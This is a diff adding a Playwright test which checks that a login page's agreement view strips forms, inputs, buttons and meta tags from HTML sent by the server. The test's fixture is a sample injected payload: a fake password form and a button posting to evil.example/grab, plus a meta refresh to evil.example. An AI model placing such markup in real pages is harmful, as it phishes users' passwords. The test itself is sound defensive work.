@@ -144,6 +144,30 @@ test('the agreement must be accepted before anything is sent, and can be read', 
   expect(logins.filter((method) => method === 'POST')).toEqual([])
 })
 
+test('the agreement shows the server text without its forms and controls', async ({ page }) => {
+  // The tenant's agreement, as a compromised server could send it.
+  const agreement =
+    '<h2>用户协议和隐私权政策</h2><p>请仔细阅读。</p>' +
+    '<form action="https://evil.example/grab"><p>账号验证</p>' +
+    '<input name="password" type="password" placeholder="请再次输入密码">' +
+    '<button>确认</button></form><button formaction="https://evil.example/grab">提交</button>' +
+    '<meta http-equiv="refresh" content="0;url=https://evil.example">'
+  await page.route('**/gateway/mobile-center/mobile/user/info/login-info**', (route) =>
+    route.fulfill({
+      json: { code: 0, msg: 'ok', data: { privacyAgreement: agreement } },
+      headers: { 'access-control-allow-origin': route.request().headers().origin ?? '*' },
+    }),
+  )
+  await page.goto('/#/pages/login/components/agreement')
+  const body = page.getByTestId('agreement-body')
+  await expect(body.getByRole('heading', { name: '用户协议和隐私权政策' })).toBeVisible()
+  await expect(body.getByText('账号验证')).toBeVisible()
+  await expect(body.locator('form, input, button, select, textarea, meta')).toHaveCount(0)
+  await expect(page.getByPlaceholder('请再次输入密码')).toHaveCount(0)
+  await body.getByText('账号验证').click()
+  await expect(page).toHaveURL(/#\/pages\/login\/components\/agreement/)
+})
+
 test('a user logs in by SMS code after answering the image captcha', async ({ page }) => {
   const mobile = '13900000001'
   // One code per number a minute: wait out a code sent by an earlier run.
